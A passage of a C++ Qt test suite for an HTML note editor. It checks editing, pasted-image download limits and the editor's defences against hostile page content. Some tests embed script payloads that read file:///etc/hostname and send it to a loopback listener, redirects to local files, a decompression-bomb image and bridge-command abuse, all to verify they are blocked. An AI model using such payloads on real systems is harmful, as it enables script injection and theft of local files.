                const QRect r = pEdit->inputMethodQuery(Qt::ImCursorRectangle).toRect();
                ptCaret = pEdit->mapToGlobal(QPoint(r.x(), r.center().y()));
            });
        QTest::keyClicks(pEdit.get(), QStringLiteral("[["));
        ASSERT_TRUE(QTest::qWaitFor([&]() { return !ptMenu.isNull(); }));
        QObject::disconnect(xThread);
        EXPECT_LE((ptMenu - ptCaret).manhattanLength(), 4)
            << ptMenu.x() << "," << ptMenu.y() << " caret " << ptCaret.x() << "," << ptCaret.y();
        EXPECT_TRUE(QTest::qWaitFor([&]() { return body().contains(QStringLiteral("ab[[Next]]")); }));
        js(QStringLiteral("document.getElementById('p').textContent='ab';"));
    }
}

TEST_F(HtmlEdit, KeysDropsAndDialogs)
{
    _CRecordingMainWnd xMain;
    resetSettings({QStringLiteral("HtmlEdit.TabWidth=3")});
    ASSERT_TRUE(
        open(QStringLiteral("<html><body><p id='p'>x</p><ul><li id='li'>item</li></ul></body></html>")));
    caretIn("#p");
    QSignalSpy xHot(pEdit.get(), &QHtmlEditQwk::editorHotkeyPressed);
    QTest::keyClick(pEdit.get(), Qt::Key_Z, Qt::ControlModifier);
    QTest::keyClick(pEdit.get(), Qt::Key_Z, Qt::ControlModifier | Qt::ShiftModifier);
    QTest::keyClick(pEdit.get(), Qt::Key_C, Qt::ControlModifier | Qt::AltModifier); // the web view's
    EXPECT_EQ(xHot.count(), 2);
    QTest::keyClick(pEdit.get(), Qt::Key_Tab);
    ASSERT_EQ(xMain.vRuns, QStringList{QStringLiteral("p.Ins.TabChar")});
    EXPECT_EQ(xMain.vArgs.at(0).toMap().value(QStringLiteral("nTabWidth")).toInt(), 2);
    QSignalSpy xBack(pEdit.get(), &QHtmlEditQwk::setFocusForBackTab);
    QTest::keyClick(pEdit.get(), Qt::Key_Backtab, Qt::ShiftModifier);
    EXPECT_EQ(xBack.count(), 1);
    caretIn("#li");
    EXPECT_TRUE(QTest::qWaitFor([&]() { return pEdit->isBulletedList(); }));
    QTest::keyClick(pEdit.get(), Qt::Key_Tab);
    EXPECT_EQ(xMain.vRuns.size(), 1); // in a list: indent, not the plug-in

    // A drop runs inside the page's edit bracket with the short delay.
    js(QStringLiteral("window.g_vCalls=[];var "
                      "b=dom.beginEdit,e=dom.endEdit;dom.beginEdit=function(){g_vCalls.push('b');b();};"
                      "dom.endEdit=function(n){g_vCalls.push('e'+n);e(n);};"));
    QMimeData xMime;
    xMime.setText(QStringLiteral("dropped"));
    QDropEvent xDrop(QPointF(10, 10), Qt::CopyAction, &xMime, Qt::LeftButton, Qt::NoModifier);
    pEdit->setDragDropEnabled(true);
    QDragEnterEvent xEnter(QPoint(10, 10), Qt::CopyAction, &xMime, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(pEdit.get(), &xEnter);
    QCoreApplication::sendEvent(pEdit.get(), &xDrop);
    EXPECT_EQ(js(QStringLiteral("g_vCalls.join(',')")).toString().left(7), QStringLiteral("b,e100"));

    // Read-only: editing keys are swallowed with the warning.
    pEdit->setReadonly(true);
    tarnel_test::LogCapture xLog;
    caretIn("#p");
    const QString sBefore = body();
    QTest::keyClick(pEdit.get(), Qt::Key_Backspace);
    EXPECT_TRUE(xLog.contains(QStringLiteral("Cannot modify the document opened in readonly mode.")));
    EXPECT_EQ(body(), sBefore);

    // Page alerts go through the program's boxes.
    _CUiResponder::_CScope xScope;
    _CUiResponder::push(_CUiResponder::_CAnswer::button(QMsgBox::BtnOK));
    pEdit->jsEval(QStringLiteral("alert('Hi from the page');"));
    ASSERT_EQ(_CUiResponder::shown().size(), 1);
    EXPECT_TRUE(_CUiResponder::shown().at(0).text().contains(QStringLiteral("Hi from the page")));
}

TEST_F(HtmlEdit, PagesStayWhereTheProgramSentThem)
{
    ASSERT_TRUE(open(QStringLiteral("<html><body><p>x</p></body></html>")));
    const QUrl xUrl = pEdit->url();
    tarnel_test::LogCapture xLog;
    const auto refusals = [&xLog] { return xLog.count(QStringLiteral("main-frame navigation refused")); };
    pEdit->jsEval(QStringLiteral("location.href='file:///etc/hostname';"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return refusals() == 1; }, 5000));
    EXPECT_EQ(pEdit->url(), xUrl);
    pEdit->jsEval(QStringLiteral("location.href='about:blank';"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return refusals() == 2; }, 5000));
    EXPECT_EQ(pEdit->url(), xUrl); // a script cannot empty the view either
    pEdit->clearContents();        // the program can
    EXPECT_TRUE(_isBlankPageUrl(pEdit->url().toString()));

    // A web address never sees the bridge; the channel still runs, the page scripts do not.
    pEdit->setHtmlText(QStringLiteral("<html><body>web</body></html>"),
                       QUrl(QStringLiteral("http://example.invalid/")));
    EXPECT_FALSE(js(QStringLiteral("typeof window.kvx !== 'undefined'")).toBool());

    // Plain text on a hidden editor: static HTML without a URL, so no script can run.
    pEdit->hide();
    pEdit->setPlainText(QStringLiteral("a<b\n"), xUrl);
    EXPECT_TRUE(pEdit->url().isEmpty() || _isBlankPageUrl(pEdit->url().toString()));
    EXPECT_FALSE(pEdit->jsEval(QStringLiteral("1;")).isValid());
    EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("a<b")));
}

// The picker the view shows for an item without a document: its app-resource link is
// asked for by the engine with a "/" path and must still count as the program's own
// target; each choice is a link the view receives as an internal command, with the check
// box read at the click.
TEST_F(HtmlEdit, FormatPickerOpensAndItsChoicesAreInternalCommandLinks)
{
    tarnel_test::LogCapture xLog;
    QSignalSpy xLinks(pEdit->page(), &QWebPage::linkClicked);
    pEdit->loadUrl(QUrl(CAppWebResource::appResLink(CAppWebResource::s_sDocFmtPicker)));
    ASSERT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("document.querySelectorAll('a.fmt').length")).toInt() == 4; },
        30000))
        << xLog.lines().join(QLatin1Char('\n')).toStdString();
    EXPECT_FALSE(xLog.contains(QStringLiteral("navigation refused")));
    EXPECT_EQ(pEdit->url().host(), CAppWebResource::s_sAppRes);
    EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());

    auto click = [&](int nIndex) {
        const QWebElement x = pEdit->page()->mainFrame()->findAllElements(QStringLiteral("a.fmt")).at(nIndex);
        QTest::mouseClick(pEdit.get(), Qt::LeftButton, Qt::NoModifier, x.geometry().center());
        return QTest::qWaitFor([&]() { return !xLinks.isEmpty(); }, 5000);
    };
    ASSERT_TRUE(click(1));
    QUrl xUrl = xLinks.takeFirst().at(0).toUrl();
    EXPECT_EQ(xUrl.host(), CAppWebResource::s_sInternalCommand);
    EXPECT_EQ(QUrlQuery(xUrl).query(), QStringLiteral("cmd=newnote&ext=qrich&def=0"));
    js(QStringLiteral("document.getElementById('savedef').checked = true;"));
    ASSERT_TRUE(click(3));
    xUrl = xLinks.takeFirst().at(0).toUrl();
    EXPECT_EQ(QUrlQuery(xUrl).query(), QStringLiteral("cmd=newnote&ext=md&def=1"));
    EXPECT_EQ(pEdit->url().host(), CAppWebResource::s_sAppRes); // the page stays
}

TEST(PageProbe, PrintsTheOpenedNoteAsJson)
{
    QTemporaryDir xDir;
    const QString sNote = xDir.filePath(QStringLiteral("note.html"));
    const QString sPic = xDir.filePath(QStringLiteral("pic.png"));
    ASSERT_TRUE(writeBytes(sNote, "<html><head><title>Probe</title></head><body><p>Hello probe</p>"
                                  "<img src='pic.png'><img src='missing.png'></body></html>"));
    ASSERT_TRUE(writeBytes(sPic, imageBytes(25, 5)));
    QProcess xProc;
    xProc.setProcessChannelMode(QProcess::SeparateChannels);
    xProc.start(tarnel_test::qBuildPath("TARNEL_PAGEPROBE"),
                {QStringLiteral("--run"), runDir(), sNote, sPic});
    ASSERT_TRUE(xProc.waitForFinished(60000));
    ASSERT_EQ(xProc.exitCode(), 0) << xProc.readAllStandardError().right(2000).toStdString();
    const QJsonObject o = QJsonDocument::fromJson(xProc.readAllStandardOutput()).object();
    EXPECT_TRUE(o.value(QStringLiteral("loaded")).toBool());
    EXPECT_TRUE(o.value(QStringLiteral("bodyVisible")).toBool());
    EXPECT_TRUE(o.value(QStringLiteral("text")).toString().contains(QStringLiteral("Hello probe")));
    EXPECT_EQ(o.value(QStringLiteral("title")).toString(), QStringLiteral("Probe"));
    EXPECT_EQ(o.value(QStringLiteral("images")).toArray(), (QJsonArray{25, 0}));
    EXPECT_TRUE(o.value(QStringLiteral("html")).toString().contains(QStringLiteral("<p>Hello probe</p>")));

    QProcess xBad;
    xBad.start(tarnel_test::qBuildPath("TARNEL_PAGEPROBE"), {QStringLiteral("--run")});
    ASSERT_TRUE(xBad.waitForFinished(30000));
    EXPECT_EQ(xBad.exitCode(), 2);
}

TEST_F(HtmlEdit, PastedRemoteImagesAreDownloadedAfterThePrompt)
{
    // A web server on the loopback address serving one PNG to any origin (a page of local
    // files has none the engine would let read it otherwise).
    const QByteArray xPng = imageBytes(7, 3);
    QTcpServer xServer;
    ASSERT_TRUE(xServer.listen(QHostAddress::LocalHost));
    QObject::connect(&xServer, &QTcpServer::newConnection, [&]() {
        QTcpSocket* pSock = xServer.nextPendingConnection();
        QObject::connect(pSock, &QTcpSocket::readyRead, pSock, [pSock, xPng]() {
            pSock->readAll();
            pSock->write("HTTP/1.0 200 OK\r\nContent-Type: image/png\r\nAccess-Control-Allow-Origin: *\r\n"
                         "Content-Length: " +
                         QByteArray::number(xPng.size()) + "\r\n\r\n" + xPng);
            pSock->disconnectFromHost();
        });
    });
    ASSERT_TRUE(open(QStringLiteral("<html><body><div id='d'>x</div></body></html>")));
    caretIn("#d");
    _CUiResponder::_CScope xScope;
    _CUiResponder::push(_CUiResponder::_CAnswer::button(QMsgBox::BtnYes));
    QMimeData xMime;
    xMime.setHtml(QStringLiteral("<img id='r' src='http://127.0.0.1:%1/p.png'>").arg(xServer.serverPort()));
    ASSERT_TRUE(pEdit->insertMimeData(&xMime, QStringLiteral("htm")));
    ASSERT_EQ(_CUiResponder::shown().size(), 1);
    EXPECT_TRUE(_CUiResponder::shown().at(0).text().contains(QStringLiteral("Download 1 image")));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() {
            return js(QStringLiteral("document.querySelector('#d img').getAttribute('src')"))
                .toString()
                .startsWith(QStringLiteral("data:image/png;base64,"));
        },
        10000));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("document.querySelector('#d img').naturalWidth")).toInt() == 7; }));
}

namespace {
// The sources of the pasted pictures in #d that are data URLs, and those that are not.
QString pastedSources(QHtmlEditQwk* pEdit, bool bData)
{
    return pEdit->page()
        ->mainFrame()
        ->evaluateJavaScript(
            QStringLiteral("Array.prototype.filter.call(document.querySelectorAll('#d img'), function (x) {"
                           " return /^data:/.test(x.getAttribute('src')) === %1; })"
                           ".map(function (x) { return x.getAttribute('src').substring(0, 40); }).join(' ')")
                .arg(bData ? QStringLiteral("true") : QStringLiteral("false")))
        .toString();
}
} // namespace

// One paste has one budget for its pictures: six of 300 KB (a valid PNG and zeros after
// its end) with a budget of 1 MiB and two downloads at once. The program never has more than
// two running, stops at the budget (the last ones are not even asked for), embeds those that
// came as one step (one undo takes them all back) and tells the rest in one message.
TEST_F(HtmlEdit, OnePastesPicturesHaveOneBudget)
{
    QHtmlEditQwk::_CPasteDownloadLimits xLimits;
    xLimits.nAtOnce = 2;
    xLimits.nTotal = 1024 * 1024;
    _CTempValueChange<QHtmlEditQwk::_CPasteDownloadLimits> xScopeLimits(&QHtmlEditQwk::s_xPasteDownloadLimits,
                                                                        xLimits);
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    _CPictureServer::_CAnswer xPicture;
    xPicture.xBody = imageBytes(400, 400) + QByteArray(300 * 1024, '\0');
    QString sFragment;
    for (char c = 'a'; c <= 'f'; ++c) {
        const QString sPath = QStringLiteral("/%1.png").arg(QLatin1Char(c));
        xServer.answer(sPath, xPicture);
        sFragment += QStringLiteral("<img src='%1'>").arg(xServer.url(sPath));
    }
    _CUiResponder::_CShown xWarning;
    ASSERT_TRUE(pasteWithDownloads(sFragment, xWarning));
    EXPECT_EQ(xWarning.sKind, QStringLiteral("Warning"));
    const int nRefused = xWarning.text().count(QStringLiteral("[past the paste's 1.0 MiB of pictures]"));
    const QStringList vData = pastedSources(pEdit.get(), true).split(QLatin1Char(' '), Qt::SkipEmptyParts);
    EXPECT_GE(vData.size(), 1);
    EXPECT_LE(vData.size(), 3); // 300 KB each within 1 MiB
    EXPECT_EQ(vData.size() + nRefused, 6) << xWarning.text().toStdString();
    EXPECT_EQ(pastedSources(pEdit.get(), false).count(QStringLiteral("http://127.0.0.1")), nRefused);
    EXPECT_LE(xServer.m_nProgramMaxOpen, 2);
    EXPECT_LT(xServer.m_vRequests.filter(QStringLiteral("program ")).size(), 6)
        << xServer.m_vRequests.join(QLatin1Char(' ')).toStdString();
    pEdit->_undo();
    EXPECT_TRUE(pastedSources(pEdit.get(), true).isEmpty());
    EXPECT_EQ(pastedSources(pEdit.get(), false).count(QStringLiteral("http://127.0.0.1")), 6);
}

// Each pasted picture has its own end: a body that drips a byte every 100 ms is cut at the
// deadline (half a second here), a redirect to a local file or to the loopback is not
// followed, a small picture with megabytes after it and one declaring 20000 x 20000 pixels
// are refused. They keep their web addresses and one message tells each with its reason;
// the good picture of the same paste is embedded.
TEST_F(HtmlEdit, EachPastedPictureEndsWithinItsDeadlineAndBounds)
{
    QHtmlEditQwk::_CPasteDownloadLimits xLimits;
    xLimits.nDeadlineMs = 500;
    _CTempValueChange<QHtmlEditQwk::_CPasteDownloadLimits> xScopeLimits(&QHtmlEditQwk::s_xPasteDownloadLimits,
                                                                        xLimits);
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    const std::string sBomb = tarnel_test::pngDeclaring(20000, 20000);
    _CPictureServer::_CAnswer xDrip, xToFile, xToLoop, xTarget, xPadded, xBomb, xOk;
    xDrip.xBody = imageBytes(5, 5);
    xDrip.nLength = 1024 * 1024;
    xDrip.nFirst = 16;
    xDrip.nDripMs = 100;
    xToFile.xStatus = xToLoop.xStatus = "302 Found";
    xToFile.xType = xToLoop.xType = "text/html";
    xToFile.xHeaders = "Location: file:///etc/hostname\r\n";
    xToLoop.xHeaders = "Location: " + xServer.url(QStringLiteral("/target.png")).toLatin1() + "\r\n";
    xTarget.xBody = imageBytes(4, 4);
    xPadded.xBody = imageBytes(3, 2) + QByteArray(3 * 1024 * 1024, '\0');
    xBomb.xBody = QByteArray(sBomb.data(), int(sBomb.size()));
    xOk.xBody = imageBytes(6, 2);
    const struct
    {
        const char* pszPath;
        const _CPictureServer::_CAnswer& x;
        const char* pszReason; // in the message; null: embedded
    } vCases[] = {
        {"/drip.png", xDrip, "[not done within 0.5 s]"},
        {"/tofile.png", xToFile, "[redirected, not followed]"},
        {"/toloop.png", xToLoop, "[redirected, not followed]"},
        {"/padded.png", xPadded, "[Image refused, its data runs past what its declared size takes]"},
        {"/bomb.png", xBomb, "[Image refused, its declared size is past the limit]"},
        {"/ok.png", xOk, nullptr},
    };
    xServer.answer(QStringLiteral("/target.png"), xTarget);
    QString sFragment;
    for (const auto& c : vCases) {
        xServer.answer(QLatin1String(c.pszPath), c.x);
        sFragment += QStringLiteral("<img src='%1'>").arg(xServer.url(QLatin1String(c.pszPath)));
    }
    _CUiResponder::_CShown xWarning;
    ASSERT_TRUE(pasteWithDownloads(sFragment, xWarning));
    const QStringList vLines = xWarning.vLines;
    for (const auto& c : vCases) {
        const QString sUrl = xServer.url(QLatin1String(c.pszPath));
        const QStringList vTold = vLines.filter(sUrl);
        if (c.pszReason) {
            ASSERT_EQ(vTold.size(), 1) << c.pszPath << ": " << vLines.join(QLatin1Char('\n')).toStdString();
            EXPECT_TRUE(vTold.at(0).endsWith(QLatin1String(c.pszReason))) << vTold.at(0).toStdString();
            EXPECT_TRUE(pastedSources(pEdit.get(), false).contains(sUrl.left(40))) << c.pszPath;
        } else {
            EXPECT_TRUE(vTold.isEmpty()) << c.pszPath;
        }
    }
    EXPECT_EQ(pastedSources(pEdit.get(), true).split(QLatin1Char(' '), Qt::SkipEmptyParts).size(), 1);
    EXPECT_FALSE(xServer.m_vRequests.contains(QStringLiteral("program /target.png")));
}

// A stored page that tries everything a page of someone else's database could: a script as
// its first element, a script file, inline handlers, a frame and an object, each sending what
// it finds to a listener. None of it runs; the page's body shows, its remote image still
// loads (online contents are on), and the editor still edits and saves it.
TEST_F(HtmlEdit, AStoredPagesOwnScriptsNeverRun)
{
    _CLoopbackRecorder xSink;
    ASSERT_TRUE(xSink.isListening());
    const QString sBase = xSink.base();
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/evil.js"),
                        QStringLiteral("new Image().src='%1/file?'+typeof kvx;").arg(sBase).toUtf8()));
    const QString sSteal =
        QStringLiteral(
            "var x=new XMLHttpRequest();try{x.open('GET','file:///etc/hostname',false);x.send();}catch(e){}"
            "window.g_bRan=1;new Image().src='%1/first?'+typeof kvx+encodeURIComponent(x.responseText);"
            "if(window.kvx){kvx.notifyKeyDown(81,true,false,false,false);kvx.paste();}")
            .arg(sBase);
    tarnel_test::LogCapture xLog;
    ASSERT_TRUE(open(QStringLiteral("<script>%1</script><html><head><script src='evil.js'></script></head>"
                                    "<body onload=\"new Image().src='%2/onload'\"><p id='p'>Body text</p>"
                                    "<img id='r' src='%2/remote.png'>"
                                    "<img src='missing.png' onerror=\"new Image().src='%2/onerror'\">"
                                    "<a id='a' href=\"javascript:new Image().src='%2/js'\">l</a>"
                                    "<iframe src='%2/frame'></iframe><object data='%2/object'></object>"
                                    "<svg><script>new Image().src='%2/svg'</script></svg></body></html>")
                         .arg(sSteal, sBase)));
    // Four scripts and two handlers refused, the remote image loaded.
    EXPECT_TRUE(
        QTest::qWaitFor([&]() { return xLog.count(QStringLiteral("Content Security Policy")) >= 6; }, 30000))
        << xLog.lines().join(QLatin1Char('\n')).toStdString();
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("document.getElementById('r').naturalWidth")).toInt() == 1; },
        15000));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("dom.hasSelection !== undefined")).toBool(); }, 15000));
    QTest::mouseClick(pEdit.get(), Qt::LeftButton, Qt::NoModifier,
                      pEdit->page()->mainFrame()->findFirstElement(QStringLiteral("#a")).geometry().center());
    QCoreApplication::processEvents();
    EXPECT_EQ(xSink.m_vPaths, QStringList{QStringLiteral("/remote.png")});
    EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
    EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
    EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("Body text")));

    // Editing: typing, formatting, find, the caret signal and the saved form.
    caretIn("#p", true);
    QSignalSpy xSel(pEdit.get(), &QHtmlEditQwk::selectionChanged);
    pEdit->setBold(true);
    EXPECT_TRUE(QTest::qWaitFor([&]() { return pEdit->isBold(); }, 15000));
    caretIn("#p");
    EXPECT_TRUE(xSel.wait(15000));
    QTest::keyClicks(pEdit.get(), QStringLiteral("Typed "));
    EXPECT_TRUE(QTest::qWaitFor([&]() { return pEdit->isDirty(); }, 15000));
    EXPECT_TRUE(body().contains(QStringLiteral("Typed"))) << body().toStdString();
    pEdit->moveToStartOfDoc();
    EXPECT_TRUE(pEdit->findText(QStringLiteral("Body"), _CFindOptions()));
    const QString sSaved = pEdit->toHtmlText();
    EXPECT_TRUE(sSaved.contains(QStringLiteral("Typed"))) << sSaved.toStdString();
    EXPECT_TRUE(sSaved.contains(QStringLiteral("font-weight: bold"))) << sSaved.toStdString();
    EXPECT_FALSE(sSaved.contains(QStringLiteral("Content-Security-Policy"))) << sSaved.toStdString();
    EXPECT_TRUE(sSaved.contains(QStringLiteral("window.g_bRan=1"))); // the note keeps its script as stored
    g_xOpt.m_bHtmlEditBeautifyHtmlSrc = false;
    const QString sEngine = pEdit->toHtmlText();
    g_xOpt.m_bHtmlEditBeautifyHtmlSrc = true;
    EXPECT_FALSE(sEngine.contains(QStringLiteral("Content-Security-Policy"))) << sEngine.toStdString();
    EXPECT_TRUE(sEngine.contains(QStringLiteral("Typed")));
}

// A Markdown page keeps its template's scripts (table of contents, code colouring, the math
// renderer loading its parts); the HTML written in the document does not run.
TEST_F(HtmlEdit, AMarkdownPageRunsOnlyTheProgramsScripts)
{
    _CLoopbackRecorder xSink;
    ASSERT_TRUE(xSink.isListening());
    tarnel_test::LogCapture xLog;
    const QString sMd =
        QStringLiteral("[TOC]\n\n# Head\n\n<script>window.g_bRan=1;new Image().src='%1/md';</script>\n\n"
                       "<img src='none.png' onerror=\"new Image().src='%1/mderr'\">\n\n"
                       "```cpp\nint main() { return 0; }\n```\n\nMath $$x^2$$ here\n")
            .arg(xSink.base());
    ASSERT_TRUE(open(sMd, QStringLiteral("_~_~_notes.md")));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("!!document.querySelector('nav.toc')")).toBool(); }));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("!!document.querySelector('pre code.hljs')")).toBool(); }));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("typeof MathJax !== 'undefined' && !!MathJax.Hub")).toBool(); },
        20000))
        << xLog.lines().join(QLatin1Char('\n')).toStdString();
    EXPECT_TRUE(
        QTest::qWaitFor([&]() { return xLog.count(QStringLiteral("Content Security Policy")) >= 2; }));
    EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
    EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
    EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
}

// The bridge stays for the program's page scripts, but what a document's script could do
// with it, should one ever run, goes nowhere: no main-window shortcut (Ctrl+Q quit the
// program), no clipboard command at all (not even while the user types), no clipboard read
// by the page.
TEST_F(HtmlEdit, TheBridgeRunsNoCommandForAPage)
{
    _CKeyRecordingMainWnd xMain;
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/pic.png"), imageBytes(3, 2)));
    ASSERT_TRUE(open(QStringLiteral("<html><body><p id='p'>x</p></body></html>")));
    EXPECT_TRUE(js(QStringLiteral("typeof kvx === 'object'")).toBool()); // for the program's scripts
    // As a document's script would call them, at once after loading.
    pEdit->jsEval(QStringLiteral("kvx.notifyKeyDown(81, true, false, false, false);"
                                 "kvx.notifyKeyDown(87, true, false, false, false);"
                                 "kvx.notifyKeyDown(27, true, false, false, false);"
                                 "kvx.paste(); kvx.copy(); kvx.cut();"));
    EXPECT_TRUE(xMain.vKeys.isEmpty());
    EXPECT_TRUE(xMain.xView.vCmds.isEmpty());
    // Escape alone still leaves the editor, as the page scripts may hand it on.
    pEdit->jsEval(QStringLiteral("kvx.notifyKeyDown(27, false, false, false, false);"));
    EXPECT_EQ(xMain.vKeys, QList<int>{Qt::Key_Escape});

    // While the user types in the focused editor, a page still has no clipboard command: the
    // bridge has none.
    pEdit->activateWindow();
    pEdit->setFocus();
    ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->hasFocus(); }));
    caretIn("#p");
    QTest::keyClick(pEdit.get(), Qt::Key_End);
    pEdit->jsEval(QStringLiteral("kvx.paste(); kvx.copy(); kvx.cut();"));
    EXPECT_TRUE(xMain.xView.vCmds.isEmpty());
    EXPECT_EQ(pEdit->jsEval(QStringLiteral("[typeof kvx.cut, typeof kvx.copy, typeof kvx.paste].join();"))
                  .toString(),
              QStringLiteral("undefined,undefined,undefined"));

    // The page cannot read the clipboard itself.
    QApplication::clipboard()->setText(QStringLiteral("clipboard secret"));
    caretIn("#p");
    pEdit->jsEval(QStringLiteral("document.execCommand('paste');"));
    EXPECT_FALSE(body().contains(QStringLiteral("clipboard secret")));
}

// The page writes only the properties its scripts report (the caret's format, the margins,
// what lies under the pointer for the context menu), in any letter case; none of the
// program's own (loaded, dirty, empty, read-only, initialised, selection, link in context)
// nor a key of its own making. Its dirty report counts only while the document is edited.
TEST_F(HtmlEdit, ThePageWritesOnlyItsOwnProperties)
{
    ASSERT_TRUE(open(QStringLiteral("<html><body><p id='p'>x</p></body></html>")));
    pEdit->setReadonly(true);
    ASSERT_TRUE(pEdit->isReadonly());
    const QVariantMap mBefore{
        {QStringLiteral("bDomDirty"), pEdit->_property(QStringLiteral("bDomDirty"))},
        {QStringLiteral("bDomEmpty"), pEdit->_property(QStringLiteral("bDomEmpty"))},
        {QStringLiteral("bDomReadonly"), pEdit->_property(QStringLiteral("bDomReadonly"))},
        {QStringLiteral("bDomLoaded"), pEdit->_property(QStringLiteral("bDomLoaded"))},
        {QStringLiteral("bInitCompleted"), pEdit->_property(QStringLiteral("bInitCompleted"))},
        {QStringLiteral("bHasSelection"), pEdit->_property(QStringLiteral("bHasSelection"))},
        {QStringLiteral("sLinkInContext"), pEdit->_property(QStringLiteral("sLinkInContext"))}};
    QString sScript;
    for (auto it = mBefore.begin(); it != mBefore.end(); ++it)
        sScript += QStringLiteral("kvx.setProperty('%1', %2);")
                       .arg(it.key(), it.key().startsWith(QLatin1Char('s'))
                                          ? QStringLiteral("'file:///etc/passwd'")
                                          : QStringLiteral("!%1").arg(it.value().toBool()));
    pEdit->jsEval(sScript +
                  QStringLiteral("kvx.setProperty('sOwnKey', 'v'); kvx.setProperty('FONTNAME', 'Serif');"
                                 "kvx.setProperty('doc/top', '7px'); kvx.notifyDomDirty(true);"));
    for (auto it = mBefore.begin(); it != mBefore.end(); ++it)
        EXPECT_EQ(pEdit->_property(it.key()), it.value()) << it.key().toStdString();
    EXPECT_FALSE(pEdit->_hasProperty(QStringLiteral("sOwnKey")));
    EXPECT_EQ(pEdit->fontFamily(), QStringLiteral("Serif"));
    EXPECT_EQ(pEdit->getDocumentMargin(QStringLiteral("top")), QStringLiteral("7px"));
    EXPECT_FALSE(pEdit->isDirty());
    pEdit->setReadonly(false);
    pEdit->jsEval(QStringLiteral("kvx.notifyDomDirty(true);"));
    EXPECT_TRUE(pEdit->isDirty());
}

// An HTML note whose elements are named as properties of the document the page scripts
// read to save it ("documentElement", "doctype"; it was saved as the image alone), or whose
// form controls are named as properties of their form, is still saved whole, edits included.
TEST_F(HtmlEdit, ANotesNamedElementsDoNotChangeItsSavedForm)
{
    ASSERT_TRUE(open(QStringLiteral(
        "<!DOCTYPE html><html><body><p id='p'>Body text</p>"
        "<img name='documentElement' src='x.png'><form name='doctype'></form>"
        "<form class='f'><input name='nodeType'><input name='firstChild'><input name='nextSibling'>"
        "<input name='tagName'><input name='attributes'><input name='parentNode'><b>in form</b></form>"
        "<p>Tail</p></body></html>")));
    pEdit->setReadonly(false);
    caretIn("#p");
    QTest::keyClicks(pEdit.get(), QStringLiteral("Typed "));
    ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->isDirty(); }));
    const QString sSaved = pEdit->toHtmlText();
    EXPECT_TRUE(sSaved.startsWith(QStringLiteral("<!DOCTYPE html>"))) << sSaved.toStdString();
    for (const char* psz :
         {"Typed Body text", "Tail", "name=\"documentElement\"", "name=\"doctype\"", "<form class=\"f\">",
          "name=\"nodeType\"", "name=\"parentNode\"", "<b>in form</b>"})
        EXPECT_TRUE(sSaved.contains(QLatin1String(psz))) << psz << "\n" << sSaved.toStdString();
}

// The local files a page may show: nothing because the database names it (a variable "/",
// the database's own folder); the page's own entries and the program's files still come.
TEST_F(HtmlEdit, NoLocalFileThroughTheDatabasesOwnFolderOrVariables)
{
    ASSERT_TRUE(writeBytes(xDir.filePath(QStringLiteral("beside.png")), imageBytes(5, 5)));
    QTemporaryDir xElse;
    ASSERT_TRUE(writeBytes(xElse.filePath(QStringLiteral("else.png")), imageBytes(6, 6)));
    ASSERT_TRUE(pDb->setRelaPathVar(QStringLiteral("ROOT"), QStringLiteral("/"), QString()));
    ASSERT_TRUE(pDb->setRelaPathVar(QStringLiteral("HERE"), xDir.path(), QString()));
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/own.png"), imageBytes(7, 7)));
    QTemporaryDir xNewFiles; // one of the program's folders
    ASSERT_TRUE(writeBytes(xNewFiles.filePath(QStringLiteral("prog.png")), imageBytes(8, 8)));
    g_xOpt.m_sAppPathNewFiles = xNewFiles.path() + QLatin1Char('/');
    const QStringList vSrc{QStringLiteral("own.png"),
                           QStringLiteral("file:///${ROOT}") + xElse.filePath(QStringLiteral("else.png")),
                           QStringLiteral("file:///${HERE}/beside.png"),
                           QUrl::fromLocalFile(xDir.filePath(QStringLiteral("beside.png"))).toString(),
                           QStringLiteral("beside.png"), // no redirect beside the database either
                           QUrl::fromLocalFile(xNewFiles.filePath(QStringLiteral("prog.png"))).toString()};
    QString sImgs;
    for (int i = 0; i < vSrc.size(); ++i)
        sImgs += QStringLiteral("<img id='i%1' src='%2'>").arg(i).arg(vSrc.at(i).toHtmlEscaped());
    ASSERT_TRUE(open(QStringLiteral("<html><body>%1</body></html>").arg(sImgs)));
    const auto widthOf = [&](int i) {
        return js(QStringLiteral("document.getElementById('i%1').naturalWidth").arg(i)).toInt();
    };
    const auto done = [&](int i) {
        return js(QStringLiteral("document.getElementById('i%1').complete").arg(i)).toBool();
    };
    ASSERT_TRUE(QTest::qWaitFor([&]() {
        for (int i = 0; i < vSrc.size(); ++i)
            if (!done(i))
                return false;
        return true;
    }));
    EXPECT_EQ(widthOf(0), 7);
    for (int i = 1; i <= 4; ++i)
        EXPECT_EQ(widthOf(i), 0) << vSrc.at(i).toStdString();
    EXPECT_EQ(widthOf(5), 8);
}

// Note starts the engine's parser reads as a whole comment ("<!-->", "<!--->", one ended by
// "--!>"), an unclosed comment, a processing instruction, a markup declaration, behind
// byte-order marks or after a document type (one whose quoted identifier holds ">" or "<",
